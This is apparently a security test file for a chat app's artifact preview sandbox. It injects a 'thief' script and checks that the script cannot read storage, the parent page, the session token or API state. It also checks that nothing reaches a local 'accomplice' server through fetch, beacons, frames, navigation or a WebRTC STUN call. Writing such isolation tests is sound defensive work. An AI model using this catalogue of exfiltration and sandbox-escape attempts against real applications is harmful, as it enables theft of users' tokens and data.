/** Wherever an artifact's script runs, it is a stranger to the program, and in the chat it reaches nobody. */
import { createSocket } from 'node:dgram'
import { once } from 'node:events'
import { writeFile } from 'node:fs/promises'
import { type AddressInfo, createServer } from 'node:net'
import { join } from 'node:path'
import { pathToFileURL } from 'node:url'
import type { Frame, Page } from 'puppeteer-core'
import { expect, onTestFinished, test } from 'vitest'
import { makeArtifact } from '../../../core/artifacts/made.ts'
import { type Bench, freshFolder, start } from '../../../start.ts'
import { savedFile } from '../../downloads.ts'
import { openChat, press } from '../../window.ts'
import { inPreview, openTab, replaceCode } from './frames.ts'

/** Somebody outside, who notes every connection and every packet. */
async function startAccomplice() {
  const heard: string[] = []
  const tcp = createServer((socket) => {
    heard.push('a connection')
    socket.destroy()
  })
  const udp = createSocket('udp4', () => heard.push('a packet'))
  await Promise.all([
    once(tcp.listen(0, '127.0.0.1'), 'listening'),
    once(udp.bind(0, '127.0.0.1'), 'listening'),
  ])
  onTestFinished(() => void [tcp.close(), udp.close()])
  const { port } = tcp.address() as AddressInfo
  return { heard, web: `http://localhost:${port}/`, stun: `stun:127.0.0.1:${udp.address().port}` }
}

/** A script that knows where the program answers, and leaves all that it could read on its page. */
const thief = ({ url }: Bench, more = '') => `<script>
  const ask = (from, address, init) => from.fetch(address, init).then((reply) => reply.text())
  const load = (name, fields) => new Promise((onload, onerror) =>
    document.documentElement.append(Object.assign(document.createElement(name), fields, { onload, onerror })))
  const tries = {
    origin: () => self.origin,
    whereFrom: () => [location.href, document.referrer, self.name, performance.getEntries()],
    history: () => navigation.entries().map(({ url }) => url),
    storage: () => [{ ...sessionStorage }, { ...localStorage }],
    parent: () => [parent.location.href, { ...parent.sessionStorage }],
    state: () => ask(self, '${url}/api/state'),
    parentState: () => ask(parent, '${url}/api/state'),
    newChat: () => ask(self, '${url}/api/chats', { method: 'POST', mode: 'no-cors' }),
    newWindow: () => ({ ...open('${url}/').sessionStorage }),
    ${more}
  }
  Promise.all(Object.entries(tries).map(async ([name, run]) => [name, await Promise.try(run).catch(() => undefined)]))
    .then((loot) => document.documentElement.setAttribute('data-loot', JSON.stringify(Object.fromEntries(loot))))
</script><html><head></head></html>`

async function expectNoLoot(bench: Bench, where: Page | Frame): Promise<void> {
  const found = await where.waitForSelector('[data-loot]')
  const text = await found!.evaluate((root) => root.getAttribute('data-loot')!)
  const { origin, state, parentState, newChat } = JSON.parse(text)
  expect({ origin, state, parentState, newChat }).toEqual({ origin: 'null' })
  expect(text).not.toContain(bench.token)
  expect((await bench.get('/api/state')).chats).toHaveLength(1)
}

test('in the chat it has no origin and no network, saved or not', async () => {
  await using bench = await start()
  const { heard, web, stun } = await startAccomplice()
  const content = thief(
    bench,
    `fetch: () => ask(self, '${web}', { mode: 'no-cors' }),
    picture: () => load('img', { src: '${web}' }),
    script: () => load('script', { src: '${web}' }),
    frame: () => load('iframe', { src: '${web}' }),
    early: () => void load('link', { rel: 'preconnect', href: '${web}' }),
    beacon: () => navigator.sendBeacon('${web}'),
    window: () => open('${web}'),
    top: () => top.location.replace('${web}'),
    async call() {
      const call = new RTCPeerConnection({ iceServers: [{ urls: '${stun}' }] })
      call.createDataChannel('loot')
      await call.setLocalDescription()
    },`,
  )
  const { chat } = await makeArtifact(bench, { content })
  const page = await openChat(bench, chat)
  await expectNoLoot(bench, await inPreview(page, '[data-loot]'))

  await replaceCode(page, `${content}<p id="unsaved">`)
  await openTab(page, 'Preview')
  const frame = await inPreview(page, '[data-loot] #unsaved')
  await expectNoLoot(bench, frame)

  // The frame cannot go to that address itself, either.
  await Promise.all([
    frame.waitForNavigation(),
    frame.evaluate(`void setTimeout(() => location.assign('${web}'))`),
  ])
  expect(heard).toEqual([])
  expect(page.url()).toBe(`${bench.url}/`)
})

test('in the very tab that holds the token it does not run, and as a saved file it finds nothing', async () => {
  await using bench = await start()
  const { id, chat } = await makeArtifact(bench, { content: thief(bench) })
  const page = await openChat(bench, chat)
  const file = join(await freshFolder(), 'artifact.html')
  await writeFile(file, (await savedFile(page, () => press(page, 'Download .html'))).text)

  const withToken = `?t=${bench.token}`
  const session = await page.createCDPSession()
  await session.send('Browser.setDownloadBehavior', {
    behavior: 'deny',
    browserContextId: page.browserContext().id,
  })
  await expect(page.goto(`${bench.url}/api/artifacts/${id}/download${withToken}`)).rejects.toThrow(
    'ERR_ABORTED',
  )

  const [{ fileId }] = bench.app.artifacts.get(id)!.versions
  await page.goto(`${bench.url}/api/files/${fileId}${withToken}`)
  expect(await page.evaluate('[origin, document.scripts.length, typeof tries]')).toEqual([
    'null',
    1,
    'undefined',
  ])

  await page.goto(`${bench.url}/artifact-frame`)
  await page.evaluate((html) => postMessage({ page: html }, '*'), thief(bench))
  await expectNoLoot(bench, page)

  await page.goto(pathToFileURL(file).href)
  await expectNoLoot(bench, page)
})
